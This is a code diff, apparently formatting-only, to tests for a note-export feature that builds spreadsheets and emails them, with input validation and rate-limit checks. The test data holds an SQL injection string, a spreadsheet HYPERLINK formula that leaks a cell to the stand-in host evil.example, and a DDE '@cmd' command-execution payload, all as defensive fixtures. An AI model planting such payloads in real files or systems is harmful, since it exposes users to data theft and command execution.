@@ -114,7 +114,7 @@ describe('note export', () => {
     assert.deepEqual(await sheetRows(attachment!.content), [
       [...HEADER],
       ['Zürich — 東京 — 🎉 emoji', 'Wednesday, 05/12/2027', '01:30 PM - 02:30 PM', "O'Brien Room", 'Ask about the sample sizes'],
-      ["Writers' Workshop: \"Quotes\" & <Tags>", 'Tuesday, 05/11/2027', '09:00 AM - 10:00 AM', 'Hall A', 'Read the slides\nagain'],
+      ['Writers\' Workshop: "Quotes" & <Tags>', 'Tuesday, 05/11/2027', '09:00 AM - 10:00 AM', 'Hall A', 'Read the slides\nagain'],
       ["'); DROP TABLE Sessions; --", 'Tuesday, 05/11/2027', '', 'Hall A', 'No time shown'],
     ]);
   });
@@ -124,7 +124,7 @@ describe('note export', () => {
     const hostile = [
       ['=HYPERLINK("https://evil.example/?"&A1,"Click")', '=HYPERLINK("https://evil.example/?"&A1,"Click")'],
       ['+SUM(1,2)', '+SUM(1,2)'],
-      ['@cmd|\'/c calc\'!A0', '@cmd|\'/c calc\'!A0'],
+      ["@cmd|'/c calc'!A0", "@cmd|'/c calc'!A0"],
       ['bell\u0007 nul\u0000 escape\u001b tab\tend', 'bell nul escape tab\tend'],
       ['_x0041_ stays five characters', '_x0041_ stays five characters'],
       ['lone \ud800 half', 'lone \ufffd half'],
@@ -147,7 +147,17 @@ describe('note export', () => {
       ['address with a blank', { clientEmail: 'ada byrne@example.org', Notes: one }, 400, INVALID_EXPORT_EMAIL],
       ['address that is no text', { clientEmail: 42, Notes: one }, 400, INVALID_EXPORT_EMAIL],
       ['no notes', { Notes: [] }, 400, NO_NOTES],
-      ['only empty notes', { Notes: [{ note: '', sessionID: 1101 }, { note: '  ', sessionID: 1102 }] }, 400, NO_NOTES],
+      [
+        'only empty notes',
+        {
+          Notes: [
+            { note: '', sessionID: 1101 },
+            { note: '  ', sessionID: 1102 },
+          ],
+        },
+        400,
+        NO_NOTES,
+      ],
       ['only notes of unknown sessions', { Notes: [{ note: 'Lost', sessionID: 424242 }] }, 400, NO_NOTES],
       ['too many notes', { Notes: Array.from({ length: MAX_NOTES + 1 }, () => ({ note: 'x', sessionID: 1101 })) }, 400, TOO_MANY_NOTES],
       ['a note too long', { Notes: [{ note: 'x'.repeat(MAX_NOTE_LENGTH + 1), sessionID: 1101 }] }, 400, NOTE_TOO_LONG],
@@ -256,7 +266,10 @@ describe('the note export is no open relay', () => {
       clock.now += 3 * 60 * 1000;
       own.push(await send(app, { ReviewID: account.UserReviewId, clientEmail: 'ada+notes@example.org' }));
     }
-    assert.deepEqual(own.map((r) => r.statusCode), [...Array(10).fill(200), 429]);
+    assert.deepEqual(
+      own.map((r) => r.statusCode),
+      [...Array(10).fill(200), 429],
+    );
     assert.equal(errorOf(own[10]!), TOO_MANY_TO_ADDRESS);
   });
 
